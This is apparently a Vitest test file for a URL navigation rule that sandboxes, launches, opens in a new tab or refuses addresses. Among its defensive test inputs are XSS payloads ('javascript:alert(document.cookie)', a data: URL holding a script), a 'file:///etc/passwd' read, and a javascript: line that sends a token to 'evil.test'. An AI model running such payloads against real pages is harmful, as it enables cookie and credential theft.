import { describe, expect, it } from "vitest";
import { navigationRule } from "./navigation_rule";

const served = { origin: "https://app.firm.test", development: false };
const local = { origin: "http://localhost:8080", development: false };
const OTHER = "allow-scripts allow-forms allow-popups";

describe("the navigation rule", () => {
  it.each([
    [
      "https://firm.test/page",
      served,
      { kind: "load", frame: { src: "https://firm.test/page", sandbox: OTHER } },
    ],
    // A capitalised web scheme is the same scheme.
    [
      "HTTPS://Firm.test/Page",
      served,
      { kind: "load", frame: { src: "https://firm.test/Page", sandbox: OTHER } },
    ],
    ["about:blank", served, { kind: "load", frame: { src: "about:blank", sandbox: OTHER } }],
    [
      "http://localhost:8081/sim/web/long",
      local,
      { kind: "load", frame: { src: "http://localhost:8081/sim/web/long", sandbox: OTHER } },
    ],
    ["mailto:hr@firm.test", served, { kind: "launcher", address: "mailto:hr@firm.test" }],
    ["MAILTO:hr@firm.test", served, { kind: "launcher", address: "mailto:hr@firm.test" }],
    ["tel:+15551234", served, { kind: "launcher", address: "tel:+15551234" }],
    ["sms:+15551234", served, { kind: "launcher", address: "sms:+15551234" }],
    ["http://firm.test/page", served, { kind: "newTab", address: "http://firm.test/page" }],
    ["http://localhost:9000/page", served, { kind: "newTab", address: "http://localhost:9000/page" }],
    ["javascript:alert(document.cookie)", served, { kind: "refuse", scheme: "javascript:" }],
    [" JavaScript:alert(1)", served, { kind: "refuse", scheme: "javascript:" }],
    ["data:text/html,<script>alert(1)</script>", served, { kind: "refuse", scheme: "data:" }],
    ["file:///etc/passwd", served, { kind: "refuse", scheme: "file:" }],
    ["chrome://settings", served, { kind: "refuse", scheme: "chrome:" }],
    ["blob:https://app.firm.test/1", served, { kind: "refuse", scheme: "blob:" }],
    ["about:srcdoc", served, { kind: "refuse", scheme: "about:" }],
    // A scheme no app here handles is refused, not tried.
    ["intent://scan#Intent;end", served, { kind: "refuse", scheme: "intent:" }],
    ["amwell://visit", served, { kind: "refuse", scheme: "amwell:" }],
    ["https://user:secret@firm.test/", served, { kind: "refuse", scheme: "https:" }],
    ["http://user@firm.test/", served, { kind: "refuse", scheme: "http:" }],
    ["/relative/page", served, { kind: "refuse", scheme: "" }],
    ["", served, { kind: "refuse", scheme: "" }],
  ])("%j on %j: %j", (address, page, decision) => {
    expect(navigationRule(address, page)).toEqual(decision);
  });

  it("names only the scheme of a refused address, never the rest of it", () => {
    const decision = navigationRule("javascript:fetch('https://evil.test/?t='+token)", served);
    expect(JSON.stringify(decision)).not.toContain("evil");
  });

  it("frames a page of the app's own origin without that origin", () => {
    expect(navigationRule("https://app.firm.test/help", served)).toEqual({
      kind: "load",
      frame: { src: "https://app.firm.test/help", sandbox: OTHER },
    });
  });
});
